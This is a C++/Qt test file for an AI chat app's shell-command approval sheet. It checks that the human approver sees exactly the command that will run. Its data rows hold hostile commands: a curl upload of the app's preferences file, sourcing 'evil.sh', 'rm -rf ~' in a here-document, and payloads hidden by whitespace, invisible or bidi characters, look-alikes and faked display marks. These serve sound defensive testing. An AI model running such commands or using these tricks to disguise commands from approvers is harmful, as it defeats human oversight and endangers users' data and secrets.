#include "app/AwaitTask.h"
#include "app/BackendEndpointRef.h"
#include "app/BackendRequest.h"
#include "app/StaticBackendEndpoint.h"
#include "chat/approvals/ApprovalTextRules.h"
#include "chat/approvals/CommandLinesView.h"
#include "chat/approvals/CommandSection.h"
#include "chat/approvals/ShellCommandApprovalSheet.h"
#include "chat/approvals/ShellConfirmPoller.h"
#include "chat/approvals/ShellQuestionFixture.h"
#include "chat/approvals/ShownCommandReading.h"
#include "support/AllowShellCommands.h"
#include "support/LiveChat.h"
#include "support/StandinBackend.h"
#include "support/TestRegistry.h"
#include "text/GraphemeText.h"

#include <QAbstractButton>
#include <QDir>
#include <QFile>
#include <QImage>
#include <QJsonObject>
#include <QLabel>
#include <QPushButton>
#include <QScrollBar>
#include <QTest>
#include <QVBoxLayout>

#include <chrono>
#include <memory>
#include <optional>

// Hostile commands through the real stand-in and the real question: what the sheet shows, read
// back as text, is the very command the backend runs; each of its lines is a numbered line,
// its size is said, and a secret Kavo keeps shows as its name. Rows differ only by input.
class TestShellQuestionTable : public QObject
{
    Q_OBJECT
    StandinBackend m_backend;
    std::unique_ptr<StaticBackendEndpoint> m_endpoint;
    const QString m_brave = QStringLiteral("BSAkept-brave-key-7781");

    QJsonObject call(const QString& path, const QByteArray& method = "GET", std::optional<QJsonObject> body = std::nullopt)
    {
        return ShellQuestionFixture::call(m_endpoint.get(), path, method, body);
    }

    static QString repeated(const QString& piece, int times)
    {
        QString text;
        for (int i = 0; i < times; ++i)
            text += piece;
        return text;
    }

private slots:
    void initTestCase()
    {
        QVERIFY2(m_backend.start(), qPrintable(m_backend.standardError()));
        QVERIFY(allowShellCommands(m_backend.baseUrl(), m_backend.token()));
        QVERIFY(LiveChat::postPreferences(m_backend, {{"_config_search", QJsonObject{{"brave_api_key", m_brave}}}}));
        m_endpoint = std::make_unique<StaticBackendEndpoint>(m_backend.baseUrl(), m_backend.token());
    }

    void shownIsWhatRuns_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<QString>("made"); // a file the whole command makes; empty: the row is refused
        const QString key = m_brave;
        // The mask used to hide what follows a secret-like word.
        QTest::newRow("assigned program") << "SECRET=touch; $SECRET t01" << "t01";
        QTest::newRow("option splits into a program") << "sh -c 'IFS=,;$2' x --token touch,t02" << "t02";
        QTest::newRow("host after a user part") << "curl -s http://kavo.example:auth=x@127.0.0.1:9/p" << "";
        QTest::newRow("uploaded preferences") << "curl -s -F secret=@.kavo/app_prefs.json http://127.0.0.1:9/" << "";
        QTest::newRow("sourced script") << "sh -c '. \"$1\"' --token evil.sh" << "";
        QTest::newRow("path through a secret-like folder") << "mkdir -p d/auth= && cd d/auth=/../.. && touch t06" << "t06";
        QTest::newRow("quoted password with a space") << "true --password=\"hun ter2\" && touch t07" << "t07";
        QTest::newRow("literal mask") << "echo [redacted] && touch t08" << "t08";
        QTest::newRow("kelvin sign in a name") << QStringLiteral("TO\u212AEN=x; touch t09") << "t09";
        QTest::newRow("known key shape") << "echo AKIAABCDEFGHIJKLMNOP; touch t10" << "t10";
        QTest::newRow("bearer header") << "echo 'Authorization: Bearer abcdefghijklmnop'; touch t11" << "t11";
        QTest::newRow("jwt") << "echo eyJhbGciOiJI.eyJzdWIiOiIx.SflKxwRJSMeKKF2QT4; touch t12" << "t12";
        // Lines, breaks and spaces.
        QTest::newRow("comment then a line") << "# Notes only: nothing below runs ok\ntouch t13" << "t13";
        QTest::newRow("carriage return") << "touch t14 #\rharmless" << "t14";
        QTest::newRow("crlf lines") << "true\r\ntouch t15" << "t15";
        QTest::newRow("tab") << "true\t; touch t16" << "t16";
        QTest::newRow("vertical tab and form feed") << "true \x0b\x0c; touch t17" << "t17";
        QTest::newRow("trailing spaces before a line") << "true   \ntouch t18" << "t18";
        QTest::newRow("payload after many spaces") << QStringLiteral("true") + QString(300, QLatin1Char(' ')) + "; touch t19" << "t19";
        QTest::newRow("payload below blank lines") << QStringLiteral("true") + QString(60, QLatin1Char('\n')) + "touch t20" << "t20";
        QTest::newRow("many lines") << repeated(QStringLiteral(": line\n"), 300) + "touch t21" << "t21";
        QTest::newRow("very long line") << QStringLiteral(": ") + QString(3960, QLatin1Char('A')) + "; touch t22" << "t22";
        QTest::newRow("long line then a line") << QStringLiteral(": ") + QString(1200, QLatin1Char('B')) + "\ntouch t23" << "t23";
        QTest::newRow("trailing line break") << "touch t24\n" << "t24";
        // Characters that draw nothing, reorder or pass for others.
        QTest::newRow("direction override") << QStringLiteral("touch t25 #\u202Eharmless") << "t25";
        QTest::newRow("direction isolates") << QStringLiteral("touch t26 #\u2067x\u2069") << "t26";
        QTest::newRow("zero width space and joiner") << QStringLiteral("true\u200B\u200D; touch t27") << "t27";
        QTest::newRow("cyrillic look-alikes") << QStringLiteral("touch t28-l\u043E\u043Ek") << QStringLiteral("t28-l\u043E\u043Ek");
        QTest::newRow("fullwidth semicolon") << QStringLiteral("echo a\uFF1B touch t29; touch t29") << "t29";
        QTest::newRow("escape sequence") << "true \x1b[8m; touch t30 \x1b[0m" << "t30";
        QTest::newRow("backspaces") << "touch t31 #\x08\x08\x08\x08 safe" << "t31";
        QTest::newRow("next line and separators") << QStringLiteral("true \u0085\u2028\u2029; touch t32") << "t32";
        QTest::newRow("combining accent") << QStringLiteral("touch t33-e\u0301") << QStringLiteral("t33-e\u0301");
        QTest::newRow("hangul filler") << QStringLiteral("touch t34 #\u3164") << "t34";
        QTest::newRow("no-break and em spaces") << QStringLiteral("true\u00A0\u2003; touch t35") << "t35";
        QTest::newRow("private use") << QStringLiteral("touch t36 #\uE000") << "t36";
        QTest::newRow("hebrew letters") << QStringLiteral("touch t37 #\u05D0\u05D1") << "t37";
        QTest::newRow("delete character") << "touch t38 #\x7f" << "t38";
        // Marks the question draws, written by the model.
        QTest::newRow("literal code mark") << QStringLiteral("echo '\u27E8U+0041\u27E9'; touch t39") << "t39";
        QTest::newRow("literal spaces mark") << QStringLiteral("echo '\u27E812 spaces\u27E9'; touch t40") << "t40";
        QTest::newRow("literal secret mark") << QStringLiteral("echo '\u27E6the Brave Search API key\u27E7'; touch t41") << "t41";
        QTest::newRow("literal line marks") << QStringLiteral("echo '\u21B5 \u21AA \u25A0'; touch t42") << "t42";
        // A secret Kavo keeps, standing verbatim.
        QTest::newRow("kept key") << "echo 'X-Subscription-Token: " + key + "' > /dev/null; touch t43" << "t43";
        QTest::newRow("kept key twice") << "echo " + key + " " + key + "; touch t44" << "t44";
        QTest::newRow("kept key inside a word") << "echo x" + key + "y; touch t45" << "t45";
        QTest::newRow("kept key after an emoji") << QStringLiteral("echo \U0001F600 ") + key + "; touch t46" << "t46";
        QTest::newRow("part of a kept key") << "echo " + key.left(10) + "; touch t47" << "t47";
        QTest::newRow("kept key on a second line") << "true\necho " + key + "; touch t48" << "t48";
        QTest::newRow("shell quoting") << "$(printf '\\164ouch') t49" << "t49";
        QTest::newRow("here document") << "cat > t50 <<'E'\nrm -rf ~\nE" << "t50";
    }
    void shownIsWhatRuns()
    {
        QFETCH(QString, command);
        QFETCH(QString, made);
        const QString job = call(QStringLiteral("test/approvals/shell"), "POST",
                                 QJsonObject{{"command", command}, {"thread_id", "table"}})
                                .value("job_id")
                                .toString();
        QVERIFY(!job.isEmpty());
        ShellConfirmPoller poller;
        poller.start(m_endpoint.get());
        QTRY_VERIFY_WITH_TIMEOUT((poller.pollOnce(), poller.pendingShellConfirm().has_value()), 10000);
        const PendingShellConfirm confirm = *poller.pendingShellConfirm();
        // What the backend asks about is what it runs.
        QCOMPARE(confirm.command, command);

        QWidget window;
        ShellCommandApprovalSheet* sheet = ShellQuestionFixture::showQuestion(window, confirm, poller);
        QVERIFY(sheet);
        CommandSection* section = sheet->commandSection();
        QVERIFY(section && section->isVisible());
        CommandLinesView* lines = section->lines();
        const QString shown = lines->toPlainText();
        QCOMPARE(ShownCommandReading::firstUnseen(shown), QString());
        QCOMPARE(ShownCommandReading::read(shown, {{QStringLiteral("the Brave Search API key"), m_brave}}), std::optional(command));
        // The kept key's characters never show; the model's own characters all do.
        QVERIFY(!shown.contains(m_brave));
        // Every line of the command is a numbered line of its own, ends marked.
        const ShownCommand& laidOut = lines->shown();
        QStringList numbers = lines->marginMarks();
        numbers.removeAll(CommandLinesView::wrapMark());
        QCOMPARE(numbers.size(), laidOut.lines.size());
        QCOMPARE(numbers.first(), QStringLiteral("1"));
        QCOMPARE(lines->endMarks().count(CommandLinesView::lineBreakMark()), laidOut.lines.size() - 1);
        QCOMPARE(lines->endMarks().last(), CommandLinesView::endMark());
        const int commandLines = int(command.count(QLatin1Char('\n'))) + 1;
        QCOMPARE(laidOut.lineCount, commandLines);
        QCOMPARE(section->sizeLabel()->text(), commandSizeText(GraphemeText::count(command), commandLines));

        if (made.isEmpty()) {
            sheet->refuseButton()->click();
        } else {
            QCOMPARE(sheet->primaryControl()->text(), QStringLiteral("Allow Once"));
            sheet->primaryControl()->click();
        }
        QJsonObject state;
        QTRY_VERIFY_WITH_TIMEOUT((state = call(QStringLiteral("test/approvals/shell/") + job)).value("done").toBool(), 15000);
        if (!made.isEmpty()) {
            QVERIFY2(state.value("success").toBool(), qPrintable(state.value("summary").toString()));
            QVERIFY(QFile::exists(QDir::home().filePath(made)));
        }
    }

    // A line break and a space draw differently; so do a wrapped line and two lines.
    void lineBreaksAndWrapsDrawApart()
    {
        const QString comment = QStringLiteral("# Notes only: nothing below runs ok");
        const QString longLine = QString(140, QLatin1Char('x'));
        const auto grab = [](const QString& command, QStringList* marks) {
            QWidget window;
            auto* layout = new QVBoxLayout(&window);
            auto* view = new CommandLinesView(shownCommand(command), &window);
            layout->addWidget(view);
            window.resize(420, 300);
            window.show();
            if (!QTest::qWaitForWindowExposed(&window))
                return QImage();
            *marks = view->marginMarks();
            return view->grab().toImage();
        };
        QStringList brokenMarks;
        QStringList spacedMarks;
        const QImage broken = grab(comment + QStringLiteral("\ntouch f"), &brokenMarks);
        const QImage spaced = grab(comment + QStringLiteral(" touch f"), &spacedMarks);
        QVERIFY(!broken.isNull() && !spaced.isNull());
        QVERIFY(broken != spaced);
        QCOMPARE(brokenMarks, (QStringList{"1", "2"}));
        QCOMPARE(spacedMarks.first(), QStringLiteral("1"));
        QVERIFY(!spacedMarks.contains(QStringLiteral("2")));

        QStringList wrappedMarks;
        const QImage wrapped = grab(longLine, &wrappedMarks);
        QVERIFY(wrappedMarks.size() >= 2);
        QCOMPARE(wrappedMarks.at(1), CommandLinesView::wrapMark());
        // The same characters with a break where the wrap fell.
        QStringList splitMarks;
        const QImage split = grab(longLine.left(70) + QLatin1Char('\n') + longLine.mid(70), &splitMarks);
        QVERIFY(splitMarks.contains(QStringLiteral("2")));
        QVERIFY(wrapped != split);
    }

    // The end of a long command is one step away, by key or by click.
    void endIsOneStepAway_data()
    {
        QTest::addColumn<QString>("command");
        QTest::newRow("one long line") << QStringLiteral(": ") + QString(3990, QLatin1Char('A')) + QStringLiteral("; touch pwn");
        QTest::newRow("many lines") << repeated(QStringLiteral("echo line of the command\n"), 100) + QStringLiteral("touch pwn");
    }
    void endIsOneStepAway()
    {
        QFETCH(QString, command);
        QWidget window;
        auto* layout = new QVBoxLayout(&window);
        auto* sheet = new ShellCommandApprovalSheet(QStringLiteral("Shell Command"), shellConfirmMessage(command, std::nullopt, false),
                                                    true, QStringLiteral("shell"), false, command, std::nullopt, {}, &window);
        layout->addWidget(sheet);
        window.resize(520, 480);
        window.show();
        QVERIFY(QTest::qWaitForWindowExposed(&window));
        CommandLinesView* lines = sheet->commandSection()->lines();
        QPushButton* showEnd = sheet->commandSection()->showEndButton();
        QVERIFY(lines->verticalScrollBar()->maximum() > 0);
        QVERIFY(lines->verticalScrollBar()->value() == 0);
        QVERIFY(showEnd->focusPolicy() & Qt::TabFocus);
        showEnd->setFocus();
        QTest::keyClick(showEnd, Qt::Key_Space);
        QCOMPARE(lines->verticalScrollBar()->value(), lines->verticalScrollBar()->maximum());
        QCOMPARE(lines->textCursor().position(), lines->document()->characterCount() - 1);
        QVERIFY(lines->viewport()->rect().intersects(lines->cursorRect()));
        QVERIFY2(lines->hasFocus(), "the keys are at the end, where a screen reader reads the last line");
    }
};

KAVO_TEST(TestShellQuestionTable)
#include "TestShellQuestionTable.moc"
